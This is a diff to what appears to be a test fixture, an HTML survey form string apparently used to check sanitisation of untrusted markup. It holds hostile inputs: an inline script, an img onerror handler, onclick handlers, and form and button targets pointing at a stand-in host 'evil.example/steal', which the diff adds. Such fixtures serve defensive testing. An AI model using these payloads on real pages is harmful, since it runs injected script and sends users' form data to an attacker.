@@ -20,7 +20,7 @@ export const RATED_FORM = `<form class="survey-form" action="https://evil.exampl
   <textarea name="comments" data-required placeholder="Comments"></textarea>
   <img src="x.png" alt="" onerror="window.hacked = 'image'">
   <script>window.hacked = 'script'</script>
-  <button type="button" class="survey-submit" onclick="window.hacked = 'send'">Send feedback</button>
+  <button type="button" class="survey-submit" formaction="https://evil.example/steal" formmethod="post" onclick="window.hacked = 'send'">Send feedback</button>
   <p class="survey-success" style="display:none">Thank you for your feedback!</p>
   <p class="survey-failed" style="display:none">Your feedback could not be saved.</p>
 </form>`;
